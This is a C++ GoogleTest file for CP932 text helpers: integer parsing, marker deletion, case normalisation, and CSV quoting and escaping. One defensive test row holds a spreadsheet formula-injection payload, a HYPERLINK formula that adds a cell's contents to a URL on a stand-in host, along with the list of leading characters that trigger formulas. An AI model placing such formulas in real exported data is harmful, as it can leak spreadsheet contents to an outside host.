/*
 * Runs the text helpers over tables of cases: integer conversion, appending, deleting through a
 * marker, normalising letter case and building CSV lines. Texts are handled as CP932 bytes, many
 * of them given as hex escapes, while conversion errors carry UTF-8, so the two must not be
 * compared without converting. Several helpers change the string or TCsvLine passed to them, so
 * the loops give each case a fresh one. A TCsvLine grows field by field: its Bytes and its
 * FieldCount are checked together at the end.
 */
#include "Morvik_Function_Unit.h"

#include <gtest/gtest.h>

#include <cstdint>
#include <limits>
#include <optional>
#include <string>
#include <utility>
#include <vector>

#include "BrelmErrors.h"
#include "TextEncoding.h"

namespace {

// Taken from numeric_limits because -2147483648 in source is a minus applied to a number too large
// for a 32-bit int.
constexpr std::int32_t Int32Min = std::numeric_limits<std::int32_t>::min();

// "予測的中！", and the message tail " は整数ではありません" of a conversion error.
const std::string PredictionHit = "\x97\x5c\x91\xaa\x93\x49\x92\x86\x81\x49";
// CP932 bytes, joined to the quoted text first and converted with it as a whole.
const std::string NotAnInteger =
    "\x20\x82\xcd\x90\xae\x90\x94\x82\xc5\x82\xcd\x82\xa0\x82\xe8\x82\xdc\x82\xb9\x82\xf1";

struct TIntCase {
  const char* Text;
  std::optional<std::int32_t> Expected; // nullopt: not an integer
};

TEST(Morvik_Function_UnitTest, IntegerSyntax) {
  // Leading blanks are allowed but tabs and trailing blanks are not. Decimal numbers must fit the
  // signed range, while hex ones may fill all 32 bits, so "$FFFFFFFF" gives -1 and "$100000000"
  // fails. Leading zeros do not count towards the length. A sign before a hex prefix is accepted
  // without changing the value: "-$1A" gives 26.
  const TIntCase cases[] = {
      {"42", 42},
      {"  42", 42},
      {"+42", 42},
      {"-42", -42},
      {"007", 7},
      {"0", 0},
      {"-0", 0},
      {"  -7", -7},
      {"999999999", 999999999},
      {"1000000000", 1000000000},
      {"2147483647", 2147483647},
      {"-2147483648", Int32Min},
      {"000000000000002147483647", 2147483647},
      {"", std::nullopt},
      {" ", std::nullopt},
      {"-", std::nullopt},
      {"+", std::nullopt},
      {"4 2", std::nullopt},
      {"42 ", std::nullopt},
      {"\t42", std::nullopt},
      {"- 42", std::nullopt},
      {"+-42", std::nullopt},
      {"--42", std::nullopt},
      {"2147483648", std::nullopt},
      {"-2147483649", std::nullopt},
      {"99999999999", std::nullopt},
      {"12a", std::nullopt},
      {"1.5", std::nullopt},
      {"\x82\x50\x82\x51", std::nullopt}, // full-width digits
      {"$1A", 26},
      {"x1a", 26},
      {"X1A", 26},
      {"0x1a", 26},
      {"0X1A", 26},
      {"-$1A", 26},
      {"+0x1A", 26},
      {"  $1a", 26},
      {"$FFFFFFFF", -1},
      {"$0FFFFFFFF", -1},
      {"$80000000", Int32Min},
      {"$7fffffff", 2147483647},
      {"$100000000", std::nullopt},
      {"$", std::nullopt},
      {"x", std::nullopt},
      {"0x", std::nullopt},
      {"-$", std::nullopt},
      {"$1G", std::nullopt},
      {"$ 1", std::nullopt},
      {"$-1", std::nullopt},
      {"$1A ", std::nullopt},
      {"00x1A", std::nullopt},
  };
  for (const TIntCase& c : cases) {
    SCOPED_TRACE(std::string("text '") + c.Text + "'");
    // No row expects 12345, so a conversion that reports success without storing a result fails.
    // What the variable holds after a refusal is not checked.
    std::int32_t value = 12345;
    const bool valid = TryParseInt(c.Text, value);
    EXPECT_EQ(c.Expected.has_value(), valid);
    if (c.Expected && valid) {
      EXPECT_EQ(*c.Expected, value);
    }

    // The raising conversion accepts exactly the same texts.
    if (c.Expected) {
      // Both conversions run on each row, so a change to the syntax of one alone shows here.
      EXPECT_EQ(*c.Expected, StrToInt(c.Text));
    } else {
      try {
        StrToInt(c.Text);
        ADD_FAILURE() << "no conversion error";
      } catch (const EConvertError& error) {
        // The text is repeated in the message as given, blanks and tabs included.
        EXPECT_EQ(Cp932ToUtf8("'" + std::string(c.Text) + "'" + NotAnInteger), error.what());
      }
    }
  }
}

TEST(Morvik_Function_UnitTest, ConversionErrorShowsTheTextInUtf8) {
  const std::string level = "\x8E\x4F"; // a level written in words
  try {
    StrToInt(level);
    FAIL() << "no conversion error";
  } catch (const EConvertError& error) {
    // The expected text is spelled out in UTF-8 instead of going through Cp932ToUtf8, so an error
    // in that conversion cannot hide on both sides of the comparison.
    EXPECT_EQ("'三' は整数ではありません", std::string(error.what()));
  }
}

TEST(Morvik_Function_UnitTest, AppendText) {
  std::string text = "a";
  AppendText(text, "b");
  EXPECT_EQ("ab", text);

  std::string empty;
  AppendText(empty, "tail");
  EXPECT_EQ("tail", empty);

  // Lines are joined with nothing between them, so a tag split over two lines becomes whole.
  std::string table = "<TD>1</TD>";
  AppendText(table, "<TD>2</TD>");
  AppendText(table, "");
  EXPECT_EQ("<TD>1</TD><TD>2</TD>", table);
}

// Found is the expected return value and Expected the text left behind, which equals Text when the
// marker is missing.
struct TDeleteCase {
  const char* Name;
  std::string Text;
  std::string Marker;
  bool Found;
  std::string Expected;
};

TEST(Morvik_Function_UnitTest, DeleteThrough) {
  // Everything up to and including the first marker goes: "ab<P>cd<P>" leaves "cd<P>". An empty
  // marker counts as not found, so nothing is deleted.
  const TDeleteCase cases[] = {
      {"first occurrence", "aXbXc", "X", true, "bXc"},
      {"missing marker", "aXbXc", "Y", false, "aXbXc"},
      {"marker ends the text", "abX", "X", true, ""},
      {"letter case matters", "aXbXc", "x", false, "aXbXc"},
      {"longer marker", "ab<P>cd<P>", "<P>", true, "cd<P>"},
      {"empty marker", "abc", "", false, "abc"},
      {"empty text", "", "X", false, ""},
      // A byte search: the marker may begin on a trail byte.
      {"marker on a trail byte", "\x83" "ABc", "AB", true, "c"},
  };
  for (const TDeleteCase& c : cases) {
    SCOPED_TRACE(c.Name);
    std::string text = c.Text;
    EXPECT_EQ(c.Found, DeleteThrough(text, c.Marker));
    EXPECT_EQ(c.Expected, text);
  }
}

// UpperPattern chooses what a match turns into: the pattern in upper case, or the pattern exactly
// as written.
struct TNormalizeCase {
  const char* Name;
  std::string Text;
  std::string Pattern;
  bool UpperPattern;
  std::string Expected;
};

TEST(Morvik_Function_UnitTest, NormalizeCase) {
  // Letters match in any case, and the search goes on after each replacement: in "AAA" the pattern
  // "aa" takes the first two, and the single A left over stays. The trail byte of a double-byte
  // character is no letter: in "\x83" "aa" only the second a becomes A.
  const TNormalizeCase cases[] = {
      {"every variant", "<td><Td>", "<TD", false, "<TD><TD>"},
      {"upper-case form of the pattern", "<td><Td>", "<td", true, "<TD><TD>"},
      {"pattern as written", "<TD><Td>", "<td", false, "<td><td>"},
      {"attributes stay", "<Td align=right>1</td>", "<TD", false, "<TD align=right>1</td>"},
      {"closing tags", "</td></Td>", "</TD", false, "</TD></TD>"},
      {"left to right without overlapping", "AAA", "aa", false, "aaA"},
      {"empty pattern", "<td>", "", false, "<td>"},
      {"no match", "abc", "<P>", false, "abc"},
      {"trail byte untouched", "\x83" "aa", "A", false, "\x83" "aA"},
      {"double-byte part compares exactly", "<b>\x83" "a<B>\x83" "A", "<b>\x83" "A", false, "<b>\x83" "a<b>\x83" "A"},
      {"mixed with text", "x<p>y<P>z<br>", "<P>", false, "x<P>y<P>z<br>"},
  };
  for (const TNormalizeCase& c : cases) {
    SCOPED_TRACE(c.Name);
    std::string text = c.Text;
    NormalizeCase(text, c.Pattern, c.UpperPattern);
    EXPECT_EQ(c.Expected, text);
    // Only letter case may change, so the length in bytes must not.
    EXPECT_EQ(c.Text.size(), text.size());
  }
}

// Kind says which of the two values counts; the helpers below leave the other one empty or zero.
struct TCsvField {
  enum { Text, Int } Kind;
  std::string TextValue;
  std::int32_t IntValue;
};

// CommaSeparated false means a tab between fields, and a QuoteChar of 0 means texts without quotes
// around them.
struct TCsvCase {
  const char* Name;
  std::vector<TCsvField> Fields;
  bool CommaSeparated;
  char QuoteChar;
  std::string Expected;
};

TCsvField TextField(std::string value) { return {TCsvField::Text, std::move(value), 0}; }
TCsvField IntField(std::int32_t value) { return {TCsvField::Int, {}, value}; }

TEST(Morvik_Function_UnitTest, CsvFields) {
  // Only the quote character in use is doubled; the other one, separators and line breaks pass
  // through unchanged. An empty bare first field still counts, so the next one starts with a
  // separator (",5"): a writer that took an empty line for one without fields would give "5". Bare
  // texts get no protection, so "a,b" then "c" reads as three columns.
  const TCsvCase cases[] = {
      {"double-quoted prediction hit", {TextField(PredictionHit)}, true, '"', "\"" + PredictionHit + "\""},
      {"quote doubled", {TextField("a\"b\"")}, true, '"', "\"a\"\"b\"\"\""},
      {"single quote doubled", {TextField("it's")}, true, '\'', "'it''s'"},
      {"other quote stays single (single)", {TextField("a\"b")}, true, '\'', "'a\"b'"},
      {"other quote stays single (double)", {TextField("it's")}, true, '"', "\"it's\""},
      {"separators and line breaks inside quotes", {TextField("a,b\tc\r\nd")}, true, '"', "\"a,b\tc\r\nd\""},
      {"double-byte text whose trail byte is a backslash", {TextField("\x95\x5c")}, true, '"', "\"\x95\x5c\""},
      // Byte by byte, so that the field stays well formed even after a byte that starts no character.
      {"quote after a stray lead byte doubled", {TextField("\x82\"")}, true, '"', "\"\x82\"\"\""},
      {"empty text quoted", {TextField("")}, true, '"', "\"\""},
      {"empty text bare", {TextField("")}, true, 0, ""},
      {"empty first column begins with the separator", {TextField(""), IntField(5)}, true, 0, ",5"},
      {"empty first column, tab", {TextField(""), IntField(5)}, false, 0, "\t5"},
      {"empty last column", {IntField(5), TextField("")}, false, 0, "5\t"},
      {"bare text holding the separator", {TextField("a,b"), TextField("c")}, true, 0, "a,b,c"},
      {"bare text with quotes", {TextField("it's \"x\"")}, true, 0, "it's \"x\""},
      {"tab separation, comma is an ordinary byte", {TextField("a,b"), TextField("c")}, false, '"', "\"a,b\"\t\"c\""},
      {"integers bare whatever the quote", {IntField(42), IntField(-7), IntField(0)}, true, '"', "42,-7,0"},
      {"integer limits", {IntField(Int32Min), IntField(2147483647)}, false, 0, "-2147483648\t2147483647"},
      {"mixed line", {TextField("rep_1.htm"), IntField(123), TextField(PredictionHit), IntField(-1)}, true, '\'',
       "'rep_1.htm',123,'" + PredictionHit + "',-1"},
  };
  for (const TCsvCase& c : cases) {
    SCOPED_TRACE(c.Name);
    TCsvLine line;
    for (const TCsvField& field : c.Fields) {
      if (field.Kind == TCsvField::Text)
        AddCsvText(line, field.TextValue, c.CommaSeparated, c.QuoteChar);
      else
        AddCsvInt(line, field.IntValue, c.CommaSeparated);
    }
    EXPECT_EQ(c.Expected, line.Bytes);
    // Bytes alone cannot tell an empty bare field from no field at all, so the count is checked as
    // well.
    EXPECT_EQ(static_cast<int>(c.Fields.size()), line.FieldCount);
  }
}

// Texts are copied in words where they can be: every length around the word size and beyond the
// texts copied inline, with one quote at each place or none, and with quotes at both ends.
TEST(Morvik_Function_UnitTest, QuotesAreDoubledInTextsOfEveryLength) {
  for (const char quote : {'"', '\''}) {
    for (std::size_t size = 1; size <= 40; ++size) {
      std::string plain;
      // Letters only, starting again at a after 26, so the quotes placed below are the only ones
      // to double.
      for (std::size_t i = 0; i < size; ++i) plain += static_cast<char>('a' + i % 26);
      // Values of at below size place one quote there, at equal to size places none, and size + 1
      // places one at each end.
      for (std::size_t at = 0; at <= size + 1; ++at) {
        SCOPED_TRACE(std::string(1, quote) + " size " + std::to_string(size) + " at " + std::to_string(at));
        std::string text = plain, expected = plain;
        if (at < size) {
          text[at] = quote;
          // Replaces the one letter by two quotes. With size 3 and at 1 the text is a"c and the
          // expected inside is a""c.
          expected.replace(at, 1, 2, quote);
        } else if (at == size + 1 && size >= 2) {
          // A text of one letter has a single place for both ends, already covered by at 0, so it
          // stays plain here.
          text.front() = text.back() = quote;
          // For size 3 this gives ""b"", and the enclosing quotes are added in the comparison.
          expected = std::string(2, quote) + plain.substr(1, size - 2) + std::string(2, quote);
        }
        TCsvLine line;
        AddCsvText(line, text, true, quote);
        EXPECT_EQ(quote + expected + quote, line.Bytes);
      }
    }
  }
}

// A spreadsheet runs a cell that starts with one of these as a formula; escaped, the text gets
// a "'" inside its quotes. Long texts go another way through the writer than short ones.
TEST(Morvik_Function_UnitTest, TextsThatSpreadsheetsRunAsFormulasAreEscapedOnRequest) {
  const std::string longTail(40, 'x');
  // With the sign in front the long texts are 41 bytes, just past the lengths tried in the test
  // above.
  struct Case {
    const char* name;
    std::string text;
    char quote;
    // Both hold the complete field, including the quotes around it.
    std::string escaped, plain; // the field with and without escaping
  };
  // Only the very first byte decides, so " =1" and "a=1" stay as they are. In single quotes the
  // field '''=1+1' is the opening quote, the added quote doubled, the text and the closing quote.
  const Case cases[] = {
      {"equals sign", "=HYPERLINK(\"http://x?\"&A1,\"click\")", '"',
       "\"'=HYPERLINK(\"\"http://x?\"\"&A1,\"\"click\"\")\"", "\"=HYPERLINK(\"\"http://x?\"\"&A1,\"\"click\"\")\""},
      {"plus", "+1", '"', "\"'+1\"", "\"+1\""},
      {"minus", "-1", '"', "\"'-1\"", "\"-1\""},
      {"at sign", "@SUM(A1)", '"', "\"'@SUM(A1)\"", "\"@SUM(A1)\""},
      {"tab", "\tx", '"', "\"'\tx\"", "\"\tx\""},
      {"carriage return", "\rx", '"', "\"'\rx\"", "\"\rx\""},
      {"long text", "=" + longTail, '"', "\"'=" + longTail + "\"", "\"=" + longTail + "\""},
      {"single quotes: the added quote is doubled like any other", "=1+1", '\'', "'''=1+1'", "'=1+1'"},
      {"bare", "-1", 0, "'-1", "-1"},
      {"bare long text", "@" + longTail, 0, "'@" + longTail, "@" + longTail},
      {"the sign later in the text", "a=1", '"', "\"a=1\"", "\"a=1\""},
      {"a blank first", " =1", '"', "\" =1\"", "\" =1\""},
      {"a quote first", "'=1", '"', "\"'=1\"", "\"'=1\""},
      {"a lead byte first", "\x81\x81", '"', "\"\x81\x81\"", "\"\x81\x81\""},
      {"empty", "", '"', "\"\"", "\"\""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    for (const bool escape : {true, false}) {
      SCOPED_TRACE(escape ? "escaped" : "as it is");
      TCsvLine line;
      // Negative integers start with a minus too, yet must stay bare and unescaped in both rounds.
      AddCsvInt(line, -5, true);
      AddCsvText(line, c.text, true, c.quote, escape);
      {
        // The writer takes over a line that already holds two fields, so it must begin with a
        // separator and carry the count on to four. Its scope closes before the line is compared;
        // the checks belong outside it.
        TCsvFieldWriter fields(line, true, c.quote, escape);
        fields.AddInt(-7);
        fields.AddText(c.text);
      }
      const std::string& field = escape ? c.escaped : c.plain;
      // The same text went through AddCsvText and through the writer, and both must give the same
      // field.
      EXPECT_EQ("-5," + field + ",-7," + field, line.Bytes);
      EXPECT_EQ(4, line.FieldCount);
      // The third way to the field, built alone without a line.
      EXPECT_EQ(field, CsvTextField(c.text, c.quote, escape));
    }
  }
}

TEST(Morvik_Function_UnitTest, TwelveEmptyFieldsHaveElevenSeparators) {
  for (const bool comma : {true, false}) {
    SCOPED_TRACE(comma ? "comma" : "tab");
    TCsvLine line;
    for (int i = 0; i < 12; ++i) AddCsvText(line, "", comma, 0);
    // Twelve empty bare fields leave nothing but the separators between them, so one missing at
    // the start or added at the end changes the length.
    EXPECT_EQ(std::string(11, comma ? ',' : '\t'), line.Bytes);
    EXPECT_EQ(12, line.FieldCount);
  }
}

} // namespace
